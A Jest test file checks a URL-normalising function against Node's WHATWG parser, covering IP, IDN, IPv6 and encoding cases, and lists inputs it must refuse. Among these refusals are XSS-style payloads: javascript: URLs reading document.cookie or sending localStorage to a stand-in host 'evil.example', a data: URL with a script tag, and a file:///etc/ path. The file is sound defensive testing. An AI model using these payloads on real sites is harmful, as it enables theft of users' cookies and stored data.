/** @jest-environment node */
import { URL as WhatwgUrl } from 'node:url';

import { normaliseSiteUrl } from '../site_url';

// Node's URL is the WHATWG parser, the oracle here. The global URL under the test preset is
// not (it writes no IDN host in punycode), nor is React Native's on a phone, which only
// matches patterns; the app's own parser leans on neither.
function withoutUrl<T>(run: () => T): T {
  const global = globalThis as { URL?: typeof URL };
  const saved = global.URL;
  delete global.URL;
  try {
    return run();
  } finally {
    global.URL = saved;
  }
}

it("the preset's URL is not the standard one", () => {
  const idn = 'https://B\u00fccher.Example/';
  expect(new URL(idn).href).not.toBe(new WhatwgUrl(idn).href);
});

describe('normaliseSiteUrl', () => {
  it.each([
    ['http://127.1:8080/', 'http://127.0.0.1:8080/'],
    ['http://0x7f.0.0.1/a', 'http://127.0.0.1/a/'],
    ['http://0177.1/', 'http://127.0.0.1/'],
    ['HTTP://EXAMPLE.COM:80', 'http://example.com/'],
    ['https://Example.com:443/Brenox', 'https://example.com/Brenox/'],
    ['https://example.com:8443/', 'https://example.com:8443/'],
    ['https://B\u00fccher.Example/', 'https://xn--bcher-kva.example/'],
    ['http://\u4f8b\u3048.\u30c6\u30b9\u30c8/', 'http://xn--r8jz45g.xn--zckzah/'],
    ['http://ex%41mple.com/', 'http://example.com/'],
    ['http://[0:0::1]:8080/', 'http://[::1]:8080/'],
    ['http://[2001:DB8:0:0:1:0:0:1]/', 'http://[2001:db8::1:0:0:1]/'],
    ['http://[::ffff:127.0.0.1]/', 'http://[::ffff:7f00:1]/'],
    ['  http://example.com/a/../b/./c  ', 'http://example.com/b/c/'],
    ['http:\\\\example.com\\a\\', 'http://example.com/a/'],
    ['http:example.com', 'http://example.com/'],
    ['http://example.com/a b/\u00fc/', 'http://example.com/a%20b/%C3%BC/'],
    ['http://exa\tmple.com/', 'http://example.com/'],
  ])('%j is %j, as the URL standard has it', (input, expected) => {
    expect(withoutUrl(() => normaliseSiteUrl(input))).toBe(expected);
    const standard = new WhatwgUrl(input).href;
    expect(expected).toBe(standard.endsWith('/') ? standard : `${standard}/`);
  });

  it.each([
    'javascript:alert(document.cookie)//',
    'JavaScript:fetch("//evil.example/"+localStorage.key)//',
    'data:text/html,<script>alert(1)</script>',
    'file:///etc/',
    'ftp://example.com/',
    'about:blank',
    '',
    'null',
    'example.com/',
    '//example.com/',
    'http://',
    'http://:80/',
    'http://exa mple.com/',
    'http://example.com:99999/',
    'http://example.com:8o/',
    'http://256.0.0.1/',
    'http://1.2.3.4.5/',
    'http://[::1/',
    'http://[1:2:3:4:5:6:7:8:9]/',
    'http://user:secret@example.com/',
    'http://example.com/?q=1',
    'http://example.com/#top',
  ])('refuses %j', (input) => {
    expect(withoutUrl(() => normaliseSiteUrl(input))).toBeNull();
  });
});
